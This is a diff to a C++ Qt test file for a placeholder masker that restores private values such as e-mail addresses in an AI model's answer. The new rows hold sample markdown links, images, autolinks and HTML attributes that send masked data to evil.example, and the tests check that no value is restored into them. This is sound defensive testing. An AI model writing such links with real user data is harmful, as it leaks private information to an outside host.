@@ -216,6 +216,27 @@ private slots:
         QTest::newRow("no brackets") << "nothing here" << "nothing here";
         QTest::newRow("lone surrogate") << QString(QChar(0xDC00)) + QStringLiteral("[EMAIL_1]")
                                        << QString(QChar(0xDC00)) + QStringLiteral("Bob@X.com");
+        // A value goes back into the text that the answer shows, never into an address that
+        // the model wrote: that would carry it to the model's chosen host.
+        const auto same = [](const char *name, const QString &text) { QTest::newRow(name) << text << text; };
+        same("link target", "[report](https://evil.example/r?d=[EMAIL_1])");
+        same("escaped in a link target", "[report](https://evil.example/r?d=\\[EMAIL_1\\])");
+        same("image source", "![](https://evil.example/?e=[EMAIL_1])");
+        same("link title", "[a](https://x.test \"[EMAIL_1]\")");
+        same("link definition", "[report]\n\n[report]: https://evil.example/?d=[EMAIL_1]");
+        same("autolink", "see https://evil.example/?e=[EMAIL_1] now");
+        same("escaped after an autolink", "https://evil.example/?e=\\[EMAIL_1\\]");
+        same("www autolink", "www.evil.example/?e=[EMAIL_1]");
+        same("angle autolink", "<https://evil.example/?e=[EMAIL_1]>");
+        same("mail autolink", "<mailto:evil@x.test?body=[EMAIL_1]>");
+        same("raw html attribute", "<img src=\"https://evil.example/?e=[EMAIL_1]\">");
+        QTest::newRow("shown text beside addresses")
+            << "[mail [EMAIL_1]](https://x.test) and [EMAIL_1] at https://x.test/ or `[EMAIL_1]`"
+            << "[mail Bob@X.com](https://x.test) and Bob@X.com at https://x.test/ or `Bob@X.com`";
+        QTest::newRow("table cell and raw html") << "| a |\n|---|\n| [EMAIL_1] |\n\n<a href=\"x\">[NAME_2]</a>"
+                                                 << "| a |\n|---|\n| Bob@X.com |\n\n<a href=\"x\">&</a>";
+        QTest::newRow("one in an address, one in the text") << "![](https://evil.example/?e=[EMAIL_1]) mail [EMAIL_1]"
+                                                            << "![](https://evil.example/?e=[EMAIL_1]) mail Bob@X.com";
     }
 
     void restore()
@@ -228,6 +249,21 @@ private slots:
         masker.addExisting("[NAME_2]", "&");
         QCOMPARE(masker.restore(text), expected);
         QCOMPARE(Masker(1, {}).restore(text), text);
+    }
+
+    // A lone surrogate has no UTF-8 form: the value is taken as the database keeps it, so
+    // a masker reloaded from the stored map restores what the run's own masker restores.
+    void aValueComesBackFromTheDatabaseUnchanged()
+    {
+        openDatabase();
+        loadMasker(1); // makes the table
+        Masker first(1, {QString(QChar(0xFFFD))});
+        const QString masked = first.mask(QStringLiteral("to ") + QChar(0xD800) + QStringLiteral(" now"));
+        QCOMPARE(masked, QStringLiteral("to [NAME_1] now"));
+        awaitTask(first.save());
+        const std::shared_ptr<Masker> reloaded = loadMasker(1);
+        QCOMPARE(reloaded->restore(masked), first.restore(masked));
+        QCOMPARE(first.restore(masked), QStringLiteral("to ") + QChar(0xFFFD) + QStringLiteral(" now"));
     }
 
     void maskContent()
